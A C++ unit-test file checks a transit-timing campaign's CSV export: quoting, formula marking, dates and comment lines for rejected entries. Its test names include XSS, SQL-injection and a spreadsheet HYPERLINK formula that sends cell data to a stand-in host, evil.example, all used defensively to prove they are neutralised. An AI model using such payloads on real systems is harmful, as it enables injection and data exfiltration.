/*
 * Checks the campaign export end to end. Names that a CSV reader, a spreadsheet or a comment
 * marker could misread must come back exactly through toolkit::ParseCsv and
 * campaign::BuildTimingTable. A formula-like name gets a leading apostrophe while signed numbers
 * stay as given, and a position without a date takes the campaign's. CampaignTable's records in
 * memory must match the parsed text line for line, and rejected entries appear as comments the
 * reader skips. Each test builds a CampaignRecord and a CampaignSnapshot by hand and compares
 * either exact text or parsed records.
 */
#include "server/campaign_export.h"

#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "campaign/tables/timing_table.h"
#include "toolkit/csv_reader.h"

namespace server {

namespace TRANSIT_TEST_FILE {

TEST(CampaignExport, QuotesEveryNameSoThatTheCampaignsReaderReadsItBack) {
  // Each name becomes the observer of one active entry. The list mixes a leading '#', commas,
  // doubled quotes, markup, semicolons, a two-byte UTF-8 letter, formula and sign prefixes and a
  // plain name, and the loop at the end expects every one back unchanged and in this order.
  const std::vector<std::string> names = {"# not a comment",
                                          "Anna, Leiden",
                                          "\"quoted\" \"\"twice\"\"",
                                          "<script>alert(1)</script>",
                                          "'); DROP TABLE entries;--",
                                          "semi;colon",
                                          "\xC3\xA9tienne",
                                          "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
                                          "'=marked already",
                                          "-3.7",
                                          "@home",
                                          "Plain"};
  // The title holds a comma, yet the expected first line shows it unquoted, since a comment line
  // is not a field.
  const CampaignRecord campaign{.Title = "A title, with a comma",
                                .Date = "2004-06-08",
                                .Planet = "venus",
                                .Kind = CampaignKind::Timings,
                                .TokenHash = ""};
  // The third comment line must show this revision, 12. The loop gives the entries ids 1 to 12,
  // and each entry's own revision equals its id.
  CampaignSnapshot snapshot{.Entries = {}, .Revision = 12, .Reasons = {}};
  std::int64_t id = 0;
  for (const std::string& name : names) {
    // Every entry shares the same fields except the observer; contact IV and a time with two
    // decimals are what the reader's checks at the end rely on.
    snapshot.Entries.push_back({.Id = ++id,
                                .Fields = {.Observer = name,
                                           .Latitude = "52.1",
                                           .Longitude = "-4.5",
                                           .Height = "",
                                           .Contact = "IV",
                                           .Time = "11:20:00.25",
                                           .Date = "",
                                           .Uncertainty = "2",
                                           .X = "",
                                           .Y = ""},
                                .Slot = 3,
                                .State = EntryState::Active,
                                .Revision = id});
  }
  // A thirteenth entry copies the first, takes id 13 and is withdrawn, so the reader must still
  // find exactly twelve rows.
  snapshot.Entries.push_back(snapshot.Entries.front());
  snapshot.Entries.back().Id = ++id;
  snapshot.Entries.back().State = EntryState::Withdrawn;  // not exported
  const std::string text = CampaignExport(campaign, snapshot);
  // Only the start is fixed: three comment lines, the unquoted header, then the first entry with
  // every field quoted, empty ones too. That puts the name's leading '#' inside quotes, where the
  // parser cannot take it for a comment.
  EXPECT_TRUE(
      text.starts_with("# A title, with a comma\n"
                       "# transit-campaign --date 2004-06-08 --planet venus campaign.csv\n"
                       "# revision 12\n"
                       "observer,latitude,longitude,height,contact,time,date,uncertainty\n"
                       "\"# not a comment\",\"52.1\",\"-4.5\",\"\",\"IV\",\"11:20:00.25\","
                       "\"\",\"2\"\n"))
      << text;
  toolkit::CsvTable csv;
  std::string error;
  ASSERT_TRUE(toolkit::ParseCsv(text, csv, error)) << error;
  campaign::TimingTable table;
  ASSERT_TRUE(campaign::BuildTimingTable(csv, table, error)) << error;
  // Twelve rows, not thirteen: the withdrawn copy of the first entry is left out of the export.
  ASSERT_EQ(table.Rows.size(), names.size());
  for (std::size_t i = 0; i < names.size(); ++i) {
    // Observers is looked up through each row's Observer index, and rows are compared with names
    // in order, so the export must keep the entries in id order.
    EXPECT_EQ(table.Observers[table.Rows[i].Observer], names[i]);
    // The reader turns contact IV into 3 and the time 11:20:00.25 into 2 decimals, so quoting
    // every field changes no value the reduction reads.
    EXPECT_EQ(table.Rows[i].Contact, 3u);
    EXPECT_EQ(table.Rows[i].Decimals, 2);
  }
}

// A spreadsheet opening the export shows a formula as text; the numbers
// are as given.
TEST(CampaignExport, MarksANameThatAFormulaWouldBeAndNoNumber) {
  // Only the observer begins with '='. The latitude, longitude and height begin with '-' and the
  // uncertainty with '+', yet the expected row marks only the name with a leading apostrophe and
  // leaves those fields exactly as given.
  const EntryFields fields{.Observer = "=1+1",
                           .Latitude = "-33.9",
                           .Longitude = "-3.7",
                           .Height = "-2",
                           .Contact = "II",
                           .Time = "05:00:00",
                           .Date = "",
                           .Uncertainty = "+2",
                           .X = "",
                           .Y = ""};
  // A timing with no date keeps its date field empty; only positions take the campaign's date.
  EXPECT_EQ(ExportRow(CampaignKind::Timings, fields, "2004-06-08"),
            "\"'=1+1\",\"-33.9\",\"-3.7\",\"-2\",\"II\",\"05:00:00\",\"\",\"+2\"\n");
}

TEST(CampaignExport, DatesEveryPosition) {
  // A position row has no contact or uncertainty column, so those empty fields are not written at
  // all, and x and y come last.
  const EntryFields fields{.Observer = "B",
                           .Latitude = "1",
                           .Longitude = "2",
                           .Height = "",
                           .Contact = "",
                           .Time = "01:00:00",
                           .Date = "",
                           .Uncertainty = "",
                           .X = "0.1",
                           .Y = "0.2"};
  EXPECT_EQ(ExportHeader(CampaignKind::Positions),
            "observer,latitude,longitude,height,date,time,x,y\n");
  // The empty date becomes the campaign date passed in, 2012-06-06. In a position row the date
  // also stands before the time, the reverse of a timing row.
  EXPECT_EQ(ExportRow(CampaignKind::Positions, fields, "2012-06-06"),
            "\"B\",\"1\",\"2\",\"\",\"2012-06-06\",\"01:00:00\",\"0.1\",\"0.2\"\n");
}

// The table built in memory is the one the reader parses from the export's
// text, record for record and line for line, for either kind, with
// withdrawn entries among the active ones; each record leads back to its
// own entry.
TEST(CampaignExport, TheTableInMemoryIsTheExportParsed) {
  // The same checks run for both kinds; SCOPED_TRACE labels any failure with the kind it came
  // from.
  for (const CampaignKind kind : {CampaignKind::Timings, CampaignKind::Positions}) {
    SCOPED_TRACE(kind == CampaignKind::Timings ? "timings" : "positions");
    // Commas and quotes in the title must not throw off the line numbers of the records that
    // follow the comment lines.
    const CampaignRecord campaign{.Title = "Transit, \"2012\"",
                                  .Date = "2012-06-06",
                                  .Planet = "venus",
                                  .Kind = kind,
                                  .TokenHash = ""};
    CampaignSnapshot snapshot{.Entries = {}, .Revision = 7, .Reasons = {}};
    // The names cover a leading '#', spaces that must be kept, a comma with quotes, and a
    // semicolon. The entries at indexes 1 and 4, " padded " and "Z", are withdrawn below.
    const std::vector<std::string> names = {"# first", " padded ", "a, \"b\"", "semi;colon", "Z"};
    for (std::size_t i = 0; i < names.size(); ++i) {
      // The fields vary per entry: the longitude "18,4" holds a comma, the height alternates
      // between empty and 120, each time differs, and only index 3 has a date of its own.
      snapshot.Entries.push_back(
          {.Id = static_cast<std::int64_t>(i + 1),
           .Fields = {.Observer = names[i],
                      .Latitude = "-33.9",
                      .Longitude = "18,4",
                      .Height = i % 2 == 0 ? "" : "120",
                      .Contact = "II",
                      .Time = "01:3" + std::to_string(i) + ":00",
                      .Date = i == 3 ? "2012-06-05" : "",
                      .Uncertainty = "",
                      .X = "0.5",
                      .Y = "-0.25"},
           .Slot = static_cast<std::int64_t>(i),
           .State = i == 1 || i == 4 ? EntryState::Withdrawn : EntryState::Active,
           .Revision = 1});
    }
    toolkit::CsvTable parsed;
    std::string error;
    ASSERT_TRUE(toolkit::ParseCsv(CampaignExport(campaign, snapshot), parsed, error)) << error;
    const ExportTable built = CampaignTable(campaign, snapshot);
    // The built table must report the same separator that the parser found in the exported text.
    EXPECT_EQ(built.Csv.Separator, parsed.Separator);
    ASSERT_EQ(built.Csv.Records.size(), parsed.Records.size());
    for (std::size_t r = 0; r < parsed.Records.size(); ++r) {
      // Line is where each record starts in the text, so the built table must count the three
      // comment lines above the header just as the parser does.
      EXPECT_EQ(built.Csv.Records[r].Line, parsed.Records[r].Line) << r;
      EXPECT_EQ(built.Csv.Records[r].Fields, parsed.Records[r].Fields) << r;
    }
    // Entries 0, 2 and 3 are active; 1 and 4 withdrawn.
    const std::vector<std::size_t> entries = {0, 2, 3};
    // EntryAt lists snapshot indexes 0, 2 and 3, in record order, skipping the withdrawn entries.
    ASSERT_EQ(built.EntryAt, entries);
    for (std::size_t k = 0; k < entries.size(); ++k) {
      // Records[k + 1] skips the header. The parsed line of each data record must lead EntryOfLine
      // back to the same index, so the second data record leads to index 2.
      EXPECT_EQ(EntryOfLine(built, parsed.Records[k + 1].Line), entries[k]);
      EXPECT_EQ(built.Csv.Records[k + 1].Fields[0], names[entries[k]]);
    }
  }
}

// Each entry the organiser rejected follows the records as two comments:
// why, and its row as it would stand. The reader passes over them: the
// records, and the lines they start on, are those of the export without
// them. (The expected text is written out by hand from the format.)
TEST(CampaignExport, ListsTheOrganisersRejectionsAsCommentsTheReaderPassesOver) {
  const CampaignRecord campaign{.Title = "T",
                                .Date = "2004-06-08",
                                .Planet = "venus",
                                .Kind = CampaignKind::Timings,
                                .TokenHash = ""};
  // Revision 9 is what the third comment line must show.
  CampaignSnapshot snapshot{.Entries = {}, .Revision = 9, .Reasons = {}};
  // Builds timing fields that differ only in observer and contact.
  const auto timing = [](std::string name, std::string contact) {
    return EntryFields{.Observer = std::move(name),
                       .Latitude = "47.07",
                       .Longitude = "15.44",
                       .Height = "",
                       .Contact = std::move(contact),
                       .Time = "05:20:41.5",
                       .Date = "",
                       .Uncertainty = "",
                       .X = "",
                       .Y = ""};
  };
  // Entry 1 is rejected at revision 6, entry 2 is active, entry 3 is rejected at revision 4, and
  // entry 4 is withdrawn at revision 8, so only "Anna" is a record.
  snapshot.Entries = {
      {.Id = 1,
       .Fields = timing("BG Graz", "I"),
       .Slot = 0,
       .State = EntryState::Rejected,
       .Revision = 6},
      {.Id = 2,
       .Fields = timing("Anna", "I"),
       .Slot = 0,
       .State = EntryState::Active,
       .Revision = 2},
      {.Id = 3,
       .Fields = timing("=Evil", "II"),
       .Slot = 1,
       .State = EntryState::Rejected,
       .Revision = 4},
      {.Id = 4,
       .Fields = timing("Bob", "I"),
       .Slot = 0,
       .State = EntryState::Withdrawn,
       .Revision = 8},
  };
  // Entry 1: rejected with a reason (revision 3), restored, rejected again
  // with another (6); entry 3 with none at its latest version; entry 4's
  // reason was of a rejection before its withdrawal.
  snapshot.Reasons = {{.Entry = 1, .Revision = 3, .Text = "an hour off"},
                      {.Entry = 1, .Revision = 6, .Text = "clock, again: \"5 s\""},
                      {.Entry = 4, .Revision = 7, .Text = "twice"}};
  // The export as it would stand with no rejections. It is also parsed below as the reference the
  // full text must match.
  const std::string header =
      "# T\n# transit-campaign --date 2004-06-08 --planet venus campaign.csv\n# revision 9\n"
      "observer,latitude,longitude,height,contact,time,date,uncertainty\n"
      "\"Anna\",\"47.07\",\"15.44\",\"\",\"I\",\"05:20:41.5\",\"\",\"\"\n";
  const std::string text = CampaignExport(campaign, snapshot);
  // Entry 1 shows the reason stored at revision 6, its current one, not the older one at 3, with
  // its quotes written as they are, since a comment is not a field. Entry 3 has no reason at its
  // revision, so its line ends after "organiser". Withdrawn entry 4 is not listed despite its
  // reason. Each row is written as ExportRow writes it, so "=Evil" is marked.
  EXPECT_EQ(text, header +
                      "# entry 1 rejected by the organiser: clock, again: \"5 s\"\n"
                      "# \"BG Graz\",\"47.07\",\"15.44\",\"\",\"I\",\"05:20:41.5\",\"\",\"\"\n"
                      "# entry 3 rejected by the organiser\n"
                      "# \"'=Evil\",\"47.07\",\"15.44\",\"\",\"II\",\"05:20:41.5\",\"\",\"\"\n");
  toolkit::CsvTable withComments, without;
  std::string error;
  ASSERT_TRUE(toolkit::ParseCsv(text, withComments, error)) << error;
  ASSERT_TRUE(toolkit::ParseCsv(header, without, error)) << error;
  // The trailing comment lines add no records and shift no line numbers.
  ASSERT_EQ(withComments.Records.size(), without.Records.size());
  for (std::size_t r = 0; r < without.Records.size(); ++r) {
    EXPECT_EQ(withComments.Records[r].Line, without.Records[r].Line) << r;
    EXPECT_EQ(withComments.Records[r].Fields, without.Records[r].Fields) << r;
  }
  campaign::TimingTable table;
  // The reduction's own table sees one row, Anna, and nothing of the rejected entries.
  ASSERT_TRUE(campaign::BuildTimingTable(withComments, table, error)) << error;
  ASSERT_EQ(table.Rows.size(), 1u);
  EXPECT_EQ(table.Observers[table.Rows[0].Observer], "Anna");
}

}  // namespace TRANSIT_TEST_FILE

}  // namespace server
